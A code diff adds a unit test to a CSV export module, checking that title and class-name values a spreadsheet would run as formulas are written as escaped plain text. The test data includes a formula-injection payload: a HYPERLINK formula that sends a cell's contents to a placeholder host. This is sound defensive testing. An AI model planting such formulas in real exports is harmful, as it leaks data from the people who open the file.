@@ -25,6 +25,22 @@ describe('history CSV', () => {
     expect(csv.endsWith('\r\n')).toBe(false);
   });
 
+  it('writes a title or class name that a spreadsheet would run as a formula as plain text', () => {
+    const csv = toolkitHistoryCsv(
+      [
+        entry({
+          kind: 'activity-started',
+          title: '=HYPERLINK("http://x.example/?d="&B2,"Open")',
+          detail: '@x',
+        }),
+      ],
+      '=2*21',
+    );
+    expect(csv.split('\r\n')[1]).toBe(
+      `"2026-12-26T23:30:00.000Z","Activity started","'=HYPERLINK(""http://x.example/?d=""&B2,""Open"")","'@x","r1","'=2*21"`,
+    );
+  });
+
   it('a line break inside a field stays inside its quotes', () => {
     const csv = toolkitHistoryCsv([entry({ detail: 'one\ntwo' })], 'A');
     expect(csv.split('\r\n')).toHaveLength(2);
